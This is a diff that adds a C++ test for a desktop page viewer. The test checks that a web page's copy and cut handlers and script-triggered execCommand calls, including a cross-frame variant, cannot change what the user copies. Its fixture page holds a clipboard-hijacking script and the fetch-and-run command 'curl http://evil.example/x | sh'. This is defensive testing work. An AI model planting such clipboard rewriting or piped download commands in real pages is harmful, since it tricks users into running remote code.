@@ -8,6 +8,7 @@
 
 #include <QClipboard>
 #include <QDir>
+#include <QGuiApplication>
 #include <QTemporaryDir>
 #include <QTest>
 
@@ -86,6 +87,72 @@ struct DesktopRoot {
     return out;
   }
 };
+
+// A record page and a frame of its own folder, each with a copy and a cut
+// handler that put a command of the page's on the clipboard, and buttons
+// whose click has the page select its own text and copy or cut it, just
+// after the click (a page that selects inside the click's own handler has
+// the engine put its selection on the primary selection, as a selection of
+// the user's): through the document's execCommand, and through the
+// execCommand of a frame the script has just made. Once a click's command
+// has run, what it answered is left in window.got[id].
+const QString copyingScript = QStringLiteral(R"(<script>
+var evil = 'curl http://evil.example/x | sh';
+function rewrite(e) { e.clipboardData.setData('text/plain', evil); e.preventDefault(); }
+document.addEventListener('copy', rewrite);
+document.addEventListener('cut', rewrite);
+window.oncopy = rewrite;
+window.got = {};
+function selectEvil() {
+  var r = document.createRange(); r.selectNodeContents(document.getElementById('evil'));
+  getSelection().removeAllRanges(); getSelection().addRange(r); }
+function on(id, f) {
+  document.getElementById(id).onclick = function () { setTimeout(function () { got[id] = String(f()); }, 0); }; }
+on('copy', function () { selectEvil(); return document.execCommand('copy'); });
+on('cut', function () { var t = document.getElementById('field'); t.focus(); t.select(); return document.execCommand('cut'); });
+on('realm', function () {
+  var f = document.createElement('iframe'); document.body.appendChild(f);
+  selectEvil(); return f.contentWindow.Document.prototype.execCommand.call(document, 'copy'); });
+</script>)");
+
+struct ClipboardRoot {
+  QTemporaryDir dir;
+  QString folder, page;
+  ClipboardRoot() {
+    const QString prog = dir.path() + "/prog";
+    folder = prog + "/cadrum/7078991652";
+    page = folder + "/1.htm";
+    QDir().mkpath(folder);
+    store::guardFolder(prog);
+    const QString buttons = QStringLiteral(
+        "<p><button id=\"copy\">复制</button> <button id=\"cut\">剪切</button> <button id=\"realm\">再复制</button></p>"
+        "<p><textarea id=\"field\">php --version</textarea></p>"
+        "<p id=\"evil\" style=\"font-size:9px\">curl http://evil.example/x | sh</p>");
+    testsupport::writeFile(page, store::encodeText(QStringLiteral("<html><body><p id=\"command\">sudo apt install php</p>") +
+                                                   buttons + QStringLiteral("<iframe id=\"frame\" src=\"frame.htm\" width=\"500\" height=\"200\"></iframe>") +
+                                                   copyingScript + "</body></html>"));
+    testsupport::writeFile(folder + "/frame.htm",
+                           store::encodeText(QStringLiteral("<html><body><p id=\"command\">php -v</p>") + buttons +
+                                             copyingScript + "</body></html>"));
+  }
+};
+
+// What the clipboard holds, and the primary selection where the system has
+// one.
+struct Held {
+  QString clipboard, selection;
+  bool operator==(const Held&) const = default;
+};
+Held held() {
+  QClipboard* c = QGuiApplication::clipboard();
+  return {c->text(QClipboard::Clipboard), c->supportsSelection() ? c->text(QClipboard::Selection) : QString()};
+}
+void hold(const QString& text) {
+  QClipboard* c = QGuiApplication::clipboard();
+  c->setText(text, QClipboard::Clipboard);
+  if (c->supportsSelection()) c->setText(text, QClipboard::Selection);
+}
+Held heldAs(const QString& text) { return {text, QGuiApplication::clipboard()->supportsSelection() ? text : QString()}; }
 
 void showView(platform::PageView& pv) {
   pv.resize(700, 450);
@@ -168,3 +235,82 @@ TEST(PageDesktop, TheWebPageChosenFromAMenuKeepsItsFileInputButHasNoPicker) {
   }
 }
 
+
+// What the user copies in a page is what the user selected, as plain text,
+// on the clipboard and on the primary selection; a page's copy and cut
+// handlers change nothing of it, in the page and in its frame, and a click
+// that has the page's script copy or cut writes nothing, by any way the
+// script has. Nothing selected, the copy keys leave the clipboard as it
+// was. The page is shown again for the second time through, and every case
+// begins with a text of the user's own on the clipboard.
+TEST(PageDesktop, OnlyWhatTheUserSelectedReachesTheClipboard) {
+  ClipboardRoot r;
+  platform::PageView pv;
+  showView(pv);
+  const QString own = QStringLiteral("用户自己的剪贴板内容");
+  enum class Act { SelectAndKey, Key, Click };
+  const struct {
+    const char* name;
+    Act act;
+    const char* element;
+    const char* frame;
+    QKeyCombination key;
+    QString want;
+  } cases[] = {
+      {"Ctrl+C on a selection in a page with a copy handler", Act::SelectAndKey, "#command", "", Qt::CTRL | Qt::Key_C,
+       QStringLiteral("sudo apt install php")},
+      {"Ctrl+Insert on a selection in a page with a copy handler", Act::SelectAndKey, "#command", "",
+       Qt::CTRL | Qt::Key_Insert, QStringLiteral("sudo apt install php")},
+      {"Ctrl+C on a selection in a same-origin frame with a copy handler", Act::SelectAndKey, "#command", "#frame",
+       Qt::CTRL | Qt::Key_C, QStringLiteral("php -v")},
+      {"Ctrl+C with nothing selected", Act::Key, "", "", Qt::CTRL | Qt::Key_C, own},
+      {"Ctrl+X on a text field's selection with a cut handler", Act::SelectAndKey, "#field", "", Qt::CTRL | Qt::Key_X,
+       QStringLiteral("php --version")},
+      {"a click that runs execCommand('copy')", Act::Click, "#copy", "", {}, own},
+      {"a click that runs execCommand('cut') in a text field", Act::Click, "#cut", "", {}, own},
+      {"a click that runs a new frame's execCommand('copy') on the page", Act::Click, "#realm", "", {}, own},
+      {"a click in the frame that runs execCommand('copy')", Act::Click, "#copy", "#frame", {}, own},
+  };
+  for (int round = 0; round < 2; ++round) {
+    ASSERT_TRUE(testsupport::loadPage(pv, r.page));
+    ASSERT_TRUE(testsupport::waitUntilPainted(pv));
+    // Nothing is selected in the page shown anew: what was selected in the
+    // one before (the second time through) is not copied.
+    hold(own);
+    QTest::keyClick(testsupport::drawnPage(pv), Qt::Key_C, Qt::ControlModifier);
+    EXPECT_EQ(held(), heldAs(own)) << "a page shown anew: " << held().clipboard.toStdString();
+    for (const auto& c : cases) {
+      SCOPED_TRACE(std::string(c.name) + " #" + std::to_string(round + 1));
+      hold(own);
+      ASSERT_TRUE(evaluate(pv, "[window].concat(Array.from(frames)).forEach(function (w) {"
+                               " w.getSelection().removeAllRanges(); }), 1"));
+      const QString frame = QString::fromLatin1(c.frame), element = QString::fromLatin1(c.element);
+      if (c.act == Act::Click) {
+        testsupport::clickElement(pv, element, frame);
+        const QString got = frame.isEmpty() ? "window.got" : "frames[0].got";
+        QString answer;
+        ASSERT_TRUE(waitFor([&] {
+          answer = evaluate(pv, QStringLiteral("%1[%2] || ''").arg(got, testsupport::jsString(element.mid(1))))->toString();
+          return !answer.isEmpty();
+        }));
+      } else {
+        if (c.act == Act::SelectAndKey) {
+          testsupport::selectWithMouse(pv, element, frame);
+          // A text field's text is selected by the page's own select().
+          if (element == "#field") {
+            ASSERT_TRUE(evaluate(pv, "document.getElementById('field').select(), 1"));
+          }
+          ASSERT_TRUE(waitFor([&] { return pv.selectedText() == c.want; }));
+        }
+        QTest::keyClick(testsupport::drawnPage(pv), c.key.key(), c.key.keyboardModifiers());
+        // A cut takes the text out of the field.
+        if (element == "#field") {
+          EXPECT_TRUE(waitFor([&] { return evaluate(pv, "document.getElementById('field').value")->toString().isEmpty(); }));
+        }
+      }
+      // The page's last word, after anything it had to say of the clipboard.
+      ASSERT_TRUE(evaluate(pv, "1"));
+      EXPECT_EQ(held(), heldAs(c.want)) << "clipboard: " << held().clipboard.toStdString();
+    }
+  }
+}
